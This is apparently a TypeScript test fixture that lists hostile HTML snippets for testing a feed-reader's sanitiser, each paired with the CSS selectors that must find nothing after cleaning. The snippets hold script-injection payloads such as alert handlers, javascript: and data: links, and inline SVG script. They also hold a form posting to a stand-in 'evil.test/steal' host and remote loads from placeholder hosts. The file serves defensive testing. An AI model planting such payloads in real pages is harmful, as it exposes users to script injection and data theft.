/**
 * HTML that hostile feeds and pages send, with what must not survive sanitising (CSS selectors that
 * must find nothing afterwards). Held to by the app's sanitiser and, through the same table, by the
 * service's.
 */
export const hostileArticleHtml: readonly { name: string; html: string; gone: string[] }[] = [
  {
    name: "a form posting to another site, with its button",
    html: '<form action="https://evil.test/steal" method="post"><input name="q"><button>Go</button></form><p>text</p>',
    gone: ["form", "input", "button", "[action]"],
  },
  {
    name: "a form running script",
    html: '<form action="javascript:location.reload()"><button>x</button></form>',
    gone: ["form", "button"],
  },
  {
    name: "an SVG link",
    html: '<svg><a xlink:href="https://evil.test/"><text>tap</text></a></svg><svg><image href="https://evil.test/i.png"/></svg>',
    gone: ["svg", "a", "image", "text"],
  },
  {
    name: "an image map reached by keyboard",
    html: '<map name="m"><area href="https://evil.test/" shape="rect" coords="0,0,9,9"></map><img src="/a.jpg" usemap="#m">',
    gone: ["map", "area", "[usemap]"],
  },
  {
    name: "a late style element and inline styles",
    html: '<p>one</p><style>.qn-app-bar{display:none}</style><p style="position:fixed;inset:0" class="qn-app-bar" id="root">two</p>',
    gone: ["style", "[style]", "[class]", "[id]"],
  },
  {
    name: "a tracking pixel",
    html: '<img src="https://tracker.test/p.gif" width="1" height="1"><img src="https://tracker.test/q.gif" height="0">',
    gone: ["img"],
  },
  {
    name: "srcset, picture sources, poster and autoplaying media",
    html: '<picture><source srcset="https://evil.test/a.webp"><img src="/b.jpg" srcset="https://evil.test/b2.jpg 2x" sizes="100vw"></picture><video poster="https://evil.test/p.jpg" src="https://evil.test/v.mp4"></video><audio autoplay src="https://evil.test/a.mp3"></audio>',
    gone: ["source", "[srcset]", "[sizes]", "video", "audio", "[poster]"],
  },
  {
    name: "an inline SVG drawing with script in it",
    html: '<svg viewBox="0 0 9 9" onload="alert(1)"><script>alert(2)</script><circle r="4"/><foreignObject><p>x</p></foreignObject></svg><p>text</p>',
    gone: ["svg", "script", "circle", "foreignObject", "[onload]"],
  },
  {
    name: "CSS that loads from any host",
    html: '<style>@import url(https://evil.test/more.css);</style><div style="background:url(https://evil.test/t.gif)">x</div><link rel="stylesheet" href="https://evil.test/s.css">',
    gone: ["style", "[style]", "link"],
  },
  {
    name: "base, meta refresh and frames",
    html: '<base href="https://evil.test/"><meta http-equiv="refresh" content="0;url=https://evil.test/"><iframe src="https://evil.test/"></iframe><object data="https://evil.test/o"></object><embed src="https://evil.test/e">',
    gone: ["base", "meta", "iframe", "object", "embed"],
  },
  {
    name: "scripts, event handlers and script links",
    html: '<script>alert(1)</script><img src="/ok.jpg" onerror="alert(2)"><a href="javascript:alert(3)" onclick="alert(4)">x</a><a href="data:text/html,<script>alert(5)</script>">y</a><p onmouseover="alert(6)">z</p>',
    gone: ["script", "[onerror]", "[onclick]", "[onmouseover]", "a[href]"],
  },
];
